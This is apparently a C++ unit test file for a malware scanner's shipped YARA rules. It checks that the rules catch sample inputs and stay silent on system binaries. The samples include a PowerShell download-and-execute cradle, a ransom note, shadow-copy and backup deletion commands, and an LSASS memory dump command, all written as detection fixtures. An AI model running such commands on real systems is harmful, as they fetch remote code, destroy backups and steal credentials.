// The rule set the product ships: it compiles, it finds what it is written
// for, and it stays quiet on this machine's own programs and libraries.
#include <gtest/gtest.h>

#include <atomic>
#include <filesystem>
#include <mutex>
#include <string>
#include <thread>
#include <vector>

#include "scanning/rules/rules.h"
#include "velk/testing/files.h"
#include "velk/testing/samples.h"
#include "velk/testing/scoped_env.h"
#include "velk/testing/temp_dir.h"

namespace velk {
namespace {

namespace fs = std::filesystem;

const fs::path kShippedRules = fs::path(VELK_SOURCE_DIR) / "resources" / "yara-rules";

RuleSet shipped() {
  auto rules = compile_rule_folder(kShippedRules);
  EXPECT_TRUE(rules.ok()) << (rules.ok() ? "" : rules.error());
  return rules.ok() ? rules.value() : RuleSet();
}

std::vector<std::string> rules_matching(const RuleSet& rules, const fs::path& file) {
  std::uint64_t counter = 0;
  auto hits = scan_target_with_rules(rules, file, counter);
  std::vector<std::string> names;
  if (hits.ok())
    for (const ThreatHit& h : hits.value()) names.push_back(h.rule);
  return names;
}

TEST(ShippedRules, CompileAndFindWhatTheyAreWrittenFor) {
  velk::testing::TempDir tmp;
  velk::testing::ScopedEnv env("VELK_SCAN_EXT_DIR", (tmp / "scan-ext").string());
  const RuleSet rules = shipped();
  ASSERT_TRUE(rules);
  EXPECT_GE(rule_count(rules), 25u);
  struct Case {
    const char* name;
    std::string text;
    const char* rule;
  };
  const Case cases[] = {
      {"eicar.com", velk::testing::eicar(), "VELK_EICAR_Test_File"},
      {"a.ps1", "$c = New-Object Net.WebClient; IEX($c.DownloadString('http://198.51.100.1/x'))",
       "VELK_PowerShell_Download_Cradle"},
      {"README.txt",
       "All your files are encrypted. Send 0.1 Bitcoin to the wallet below to receive the decryption key.",
       "VELK_Ransom_Note_Text"},
      {"wipe.bat", "vssadmin delete shadows /all /quiet\r\nwbadmin delete catalog -quiet\r\n",
       "VELK_Shadow_Copy_Removal"},
      {"dump.cmd", "rundll32.exe C:\\Windows\\System32\\comsvcs.dll, MiniDump 612 C:\\t\\l.dmp full",
       "VELK_Stealer_Lsass_Dump"},
  };
  for (const Case& c : cases) {
    velk::testing::write_file(tmp / c.name, c.text);
    EXPECT_EQ(rules_matching(rules, tmp / c.name), std::vector<std::string>{c.rule}) << c.name;
  }
}

// The machine's programs (every regular file below /usr/bin) and its shared
// libraries (the regular files directly in the multiarch library folder),
// four scanners at once. The rest of /usr/lib (tool chains, runtimes,
// SDKs) grows with whatever the machine has installed and is left out.
TEST(ShippedRules, NoHitOnThisMachinesProgramsAndLibraries) {
  const RuleSet rules = shipped();
  ASSERT_TRUE(rules);
  std::vector<fs::path> files;
  auto add = [&files](const fs::directory_entry& entry) {
    std::error_code ec;
    if (entry.is_regular_file(ec) && !entry.is_symlink(ec)) files.push_back(entry.path());
  };
  {
    std::error_code ec;
    for (fs::recursive_directory_iterator it("/usr/bin", fs::directory_options::skip_permission_denied, ec), end;
         !ec && it != end; it.increment(ec)) {
      add(*it);
    }
  }
  for (const char* libraries : {"/usr/lib/x86_64-linux-gnu", "/usr/lib/aarch64-linux-gnu"}) {
    std::error_code ec;
    for (fs::directory_iterator it(libraries, ec), end; !ec && it != end; it.increment(ec)) add(*it);
  }
  ASSERT_GT(files.size(), 100u);
  std::atomic<std::size_t> next{0};
  std::mutex mutex;
  std::vector<std::string> found;
  std::vector<std::thread> pool;
  for (int t = 0; t < 4; ++t) {
    pool.emplace_back([&] {
      for (std::size_t i; (i = next.fetch_add(1)) < files.size();) {
        for (const std::string& rule : rules_matching(rules, files[i])) {
          std::lock_guard lock(mutex);
          found.push_back(files[i].string() + ": " + rule);
        }
      }
    });
  }
  for (auto& th : pool) th.join();
  EXPECT_TRUE(found.empty()) << ::testing::PrintToString(found);
}

}  // namespace
}  // namespace velk
